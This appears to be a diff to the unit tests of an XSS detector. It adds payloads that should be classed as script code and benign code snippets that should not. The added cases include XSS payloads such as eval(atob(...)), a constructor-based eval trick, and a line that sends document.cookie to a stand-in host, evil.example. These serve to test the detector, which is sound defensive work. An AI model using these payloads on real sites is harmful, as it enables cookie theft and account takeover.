@@ -200,6 +200,8 @@ TEST(XSSAnalyser, ScriptStringBreakouts) {
       {"`${user.name}`", ""},
       {"${7*7}", ""},
       {"'; x = 1; //", ""},
+      {"'-a', '--annotate',  action='store_true',", ""},
+      {"See :func:`.Mock.reset_mock()` and `(key, value)` pairs", ""},
   });
 }
 
@@ -214,7 +216,31 @@ TEST(XSSAnalyser, ScriptCode) {
       {"alert&#x28;1&#x29", "script code"},
       {"prompt(1);>", "script code"},  // the ">" closes an unquoted handler attribute
       {"onerror=alert;throw 1", "script code"},
+      {"setTimeout('alert(1)')", "script code"},
+      {"(alert)(1)", "script code"},
+      {"eval(atob('YWxlcnQoMSk='))", "script code"},
+      {"eval(location.hash.slice(1))", "script code"},
+      {"top['alert'](1)", "script code"},
+      {"[].constructor.constructor('alert(1)')()", "script code"},
+      {"window.location='//evil.example/?'+document.cookie", "script code"},
+      {"document.body.innerHTML=name", "script code"},
+      // code in a forum post: a plain key, a method definition, a variable
+      // named like a sink, Python's eval of a variable, a Markdown link
+      {"handlers[name](event)", ""},
+      {"if info['detect'](header):", ""},
+      {"constructor() { super(); }", ""},
+      {"self.action = \"store\"", ""},
+      {"location = file.tell()", ""},
+      {"return eval(expr, globals, locals)", ""},
+      {"key = input(prompt)", ""},
+      {"run(callback, onerror=onerror)", ""},
+      {"[`gitlab.gnome.org`](https://gitlab.gnome.org/GNOME/librsvg) instead.", ""},
       {"online=yes", ""},
+      {"(a)(b) and (i)(ii)", ""},
+      {"f = open(\"data.txt\")", ""},
+      {"write(fd, buf, len);", ""},
+      {"fetch('/api/items').then(r => r.json())", ""},
+      {"setTimeout(function() { done(); }, 100)", ""},
       {"print(\"hello world\")", ""},
       {"f(x) = 2x + 1", ""},
       {"sin(x)", ""},
